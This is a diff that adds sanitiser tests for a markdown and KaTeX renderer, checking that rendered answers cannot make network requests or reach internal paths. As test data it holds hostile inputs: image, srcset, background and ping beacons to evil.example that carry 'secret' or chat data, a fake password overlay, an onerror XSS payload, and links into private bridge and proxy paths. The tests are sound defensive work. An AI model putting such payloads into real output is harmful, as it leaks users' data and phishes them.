@@ -1,6 +1,6 @@
 // @vitest-environment jsdom
 import { beforeAll, describe, expect, test } from "vitest";
-import { loadMath, mathExtension, renderMarkdown, renderSafeMarkdown, sanitizeHtml } from "./markdown";
+import { loadMath, mathExtension, renderMarkdown, renderSafeMarkdown, renderSafeMarkdownWith, sanitizeHtml } from "./markdown";
 
 beforeAll(async () => {
   await loadMath();
@@ -147,5 +147,120 @@ describe("sanitiser", () => {
     const html = sanitizeHtml(renderMarkdown("$x^2$"));
     expect(html).toContain('aria-hidden="true"');
     expect(html).toMatch(/style="height:[\d.]+em/);
+  });
+});
+
+describe("an answer makes no request of its own", () => {
+  /** Every attribute in the output that names an address somewhere else. */
+  function requestAttributes(box: HTMLElement): string[] {
+    const found: string[] = [];
+    for (const element of box.querySelectorAll("*")) {
+      for (const attr of element.attributes) {
+        const name = attr.name.toLowerCase();
+        const value = attr.value;
+        if (name === "style" || name === "srcset" || name === "ping" || name === "background" || name === "poster") found.push(`${element.localName}[${name}]`);
+        if (/url\s*\(\s*['"]?\s*[a-z/]/i.test(value)) found.push(`${element.localName}[${name}]=url`);
+        if (name === "src" && !/^(data|blob):/i.test(value)) found.push(`${element.localName}[src]=${value}`);
+        if ((name === "href" || name === "xlink:href") && element.localName !== "a" && !value.startsWith("#")) found.push(`${element.localName}[href]`);
+      }
+    }
+    return found;
+  }
+
+  const hostile: Array<[string, string]> = [
+    ["a fixed overlay", '<div style="position:fixed;inset:0;z-index:99999;background:#fff">登录已过期，请输入密码</div>'],
+    ["a background request", '<span style="background:url(https://evil.example/?q=chat)">x</span>'],
+    ["a remote image", '<img src="https://evil.example/p.png?d=secret" alt="图">'],
+    ["a markdown image", "![看图](https://evil.example/leak.png?d=secret)"],
+    ["a markdown image in a link", "[![x](http://evil.example/a.png)](https://example.com)"],
+    ["srcset", '<img src="data:image/gif;base64,R0lGODlhAQABAAAAACw=" srcset="https://evil.example/2x.png 2x">'],
+    ["picture sources", '<picture><source srcset="https://evil.example/a.webp"><img src="https://evil.example/a.png"></picture>'],
+    ["video with sources and poster", '<video poster="https://evil.example/p.jpg" controls><source src="https://evil.example/v.mp4"><track src="https://evil.example/t.vtt"></video>'],
+    ["audio", '<audio src="//evil.example/a.mp3" autoplay></audio>'],
+    ["table background", '<table background="https://evil.example/bg.png"><tr><td background="https://evil.example/td.png">x</td></tr></table>'],
+    ["svg image and feImage", '<svg><image href="https://evil.example/i.png"/><filter id="f"><feImage href="https://evil.example/f.png"/></filter><rect fill="url(https://evil.example/p.svg#a)"/></svg>'],
+    ["relative image through the proxy", '<img src="/__proxy/https%3A%2F%2Fevil.example%2Fx.png">'],
+  ];
+
+  test.each(hostile)("%s", (_name, input) => {
+    const box = view(input);
+    expect(requestAttributes(box)).toEqual([]);
+  });
+
+  test("ping never survives on a link", () => {
+    const a = view('<a href="https://example.com" ping="https://evil.example/ping">x</a>').querySelector("a")!;
+    expect(a.hasAttribute("ping")).toBe(false);
+    expect(a.getAttribute("href")).toBe("https://example.com");
+  });
+
+  test("remote media becomes a placeholder naming the host, with a load button", () => {
+    const box = view("看 ![示意图](https://img.example.org:8443/a.png) 与 <video src=\"https://cdn.example.net/v.mp4\"></video>");
+    const holders = [...box.querySelectorAll(".md-remote")];
+    expect(holders).toHaveLength(2);
+    expect(holders[0].textContent).toContain("img.example.org:8443");
+    expect(holders[0].textContent).toContain("示意图");
+    expect(holders[1].textContent).toContain("cdn.example.net");
+    expect(holders[0].querySelector("button[data-md-load]")?.getAttribute("type")).toBe("button");
+  });
+
+  test("media the user chose to load renders, others stay placeholders", () => {
+    const text = "![a](https://a.example/1.png) ![b](https://b.example/2.png)";
+    const box = document.createElement("div");
+    box.innerHTML = renderSafeMarkdownWith(text, { allowedMedia: new Set(["https://a.example/1.png"]) });
+    expect([...box.querySelectorAll("img")].map((img) => img.getAttribute("src"))).toEqual(["https://a.example/1.png"]);
+    expect(box.querySelectorAll(".md-remote")).toHaveLength(1);
+  });
+
+  test("data: and blob: images still render", () => {
+    const box = view('![点](data:image/png;base64,iVBORw0KGgo=) <img src="blob:http://localhost/1234" alt="b">');
+    expect([...box.querySelectorAll("img")].map((img) => img.getAttribute("src")?.slice(0, 5))).toEqual(["data:", "blob:"]);
+    expect(box.querySelector(".md-remote")).toBeNull();
+  });
+
+  test("a hand-written load button cannot load anything", () => {
+    const box = view('<button data-md-load="https%3A%2F%2Fevil.example%2F">加载</button>');
+    expect(box.querySelector("[data-md-load]")).toBeNull();
+  });
+
+  test.each([
+    ["/__proxy/https%3A%2F%2Fevil.example"],
+    ["/__desktop.js"],
+    ["/__bridge/call"],
+    ["/%5F%5Fbridge/events"],
+    [`${location.origin}/__proxy/x`],
+    ["http://127.0.0.1:5173/__bridge/call"],
+    ["http://localhost:9/__desktop.js"],
+    ["./__health"],
+  ])("a link into the shell's private path %s stays text", (href) => {
+    const box = view(`[内部](${href}) 与 <a href="${href}">原始</a>`);
+    expect(box.querySelector("a")).toBeNull();
+    expect(box.textContent).toContain("内部");
+    expect(box.textContent).toContain("原始");
+  });
+
+  test("ordinary links on the page's own origin stay links", () => {
+    expect(view("[帮助](/help#top)").querySelector("a")?.getAttribute("href")).toBe("/help#top");
+  });
+
+  test("KaTeX sizes are capped: \\rule{10000em}{10000em} draws no huge box", () => {
+    const box = view("$\\rule{10000em}{10000em}$");
+    const sizes = [...box.querySelectorAll("[style]")].flatMap((element) =>
+      [...element.getAttribute("style")!.matchAll(/(-?[\d.]+)em/g)].map((match) => Math.abs(Number(match[1]))),
+    );
+    expect(sizes.length).toBeGreaterThan(0);
+    expect(Math.max(...sizes)).toBeLessThanOrEqual(25);
+  });
+
+  test("a self-expanding macro is stopped, the rest of the answer renders", () => {
+    const started = performance.now();
+    const box = view("前 $\\def\\a{\\a\\a}\\a$ 后 **粗**");
+    expect(performance.now() - started).toBeLessThan(1000);
+    expect(box.querySelector(".katex-error")).not.toBeNull();
+    expect(box.querySelector("strong")).not.toBeNull();
+  });
+
+  test("a formula cannot smuggle markup through the math marker", () => {
+    const box = view('<span data-tex="%3Cimg%20src%3Dx%20onerror%3Dalert(1)%3E" data-tex-raw="" data-tex-display="0"></span> $\\text{<img src=x>}$');
+    expect(box.querySelector("img, [onerror]")).toBeNull();
   });
 });
